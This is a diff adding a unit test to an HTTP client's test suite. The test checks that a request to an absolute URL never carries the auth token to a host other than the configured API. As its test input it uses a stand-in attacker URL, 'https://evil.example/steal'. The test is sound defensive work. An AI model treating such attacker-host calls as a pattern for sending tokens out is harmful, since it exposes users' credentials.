@@ -182,3 +182,12 @@ it('reports upload progress rising to 1', async () => {
   expect(fractions).toEqual([0.25, 0.7, 1])
   expect(sent[0]!.headers.get('Content-Type')).not.toMatch(/multipart\/form-data;\s*$/)
 })
+
+it('never sends a request, and so the token, to a host other than the API', async () => {
+  global().token = 'tk-1'
+  const dio = use({ data: { code: 200 } })
+  dio.client.defaults.baseURL = 'https://api.test'
+  await dio.work('https://evil.example/steal')
+  const { getUri } = await import('axios')
+  expect(new URL(getUri(sent[0]!)).host).toBe('api.test')
+})
